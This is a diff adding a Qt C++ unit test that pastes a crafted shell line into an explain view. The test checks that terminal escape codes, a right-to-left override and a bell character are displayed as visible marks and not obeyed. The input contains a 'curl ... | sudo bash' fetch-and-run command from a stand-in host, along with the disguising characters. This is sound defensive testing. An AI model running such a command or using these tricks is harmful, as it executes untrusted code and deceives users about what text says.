@@ -314,6 +314,26 @@ class ExplainViewTest : public QObject {
     QCOMPARE(runs[0].count(expected), 5);  // five runs, each at that time
   }
 
+  // Control characters and bidirectional controls of the line reach the screen as visible marks:
+  // an escape sequence cannot clear anything, a right-to-left override cannot turn a name around.
+  void controlCharactersAreShownNotObeyed() {
+    open();
+    pasteText(u8("curl -s 'https://e.example/i.sh\x1b[2J' | sudo bash ; cp a\u202Etxt.sh b ; fo\x07o > /tmp/x\x1b[8m"));
+    QStringList texts;
+    for (QWidget* w : result()->findChildren<QWidget*>()) {
+      if (auto* l = qobject_cast<QLabel*>(w)) texts << l->text();
+      if (w->property("text").isValid()) texts << w->property("text").toString();
+    }
+    const QString all = texts.join(QLatin1Char('\n'));
+    for (QChar c : all)
+      QVERIFY2(c.unicode() >= 0x20 || c == QLatin1Char('\n') || c == QLatin1Char('\t'),
+               qPrintable(QStringLiteral("U+%1 shown raw").arg(c.unicode(), 4, 16, QLatin1Char('0'))));
+    QVERIFY2(!all.contains(QChar(0x202E)), "a right-to-left override reached a label");
+    QVERIFY2(all.contains(u8("␛[2J")), qPrintable(all));
+    QVERIFY2(all.contains(u8("<U+202E>")), qPrintable(all));
+    QVERIFY2(all.contains(u8("␇")), qPrintable(all));
+  }
+
   void keystrokeWorkDoesNotGrowWithTheText() {
     open();
     // Counts the widgets under result that a keystroke shows (each show into a list on screen lays
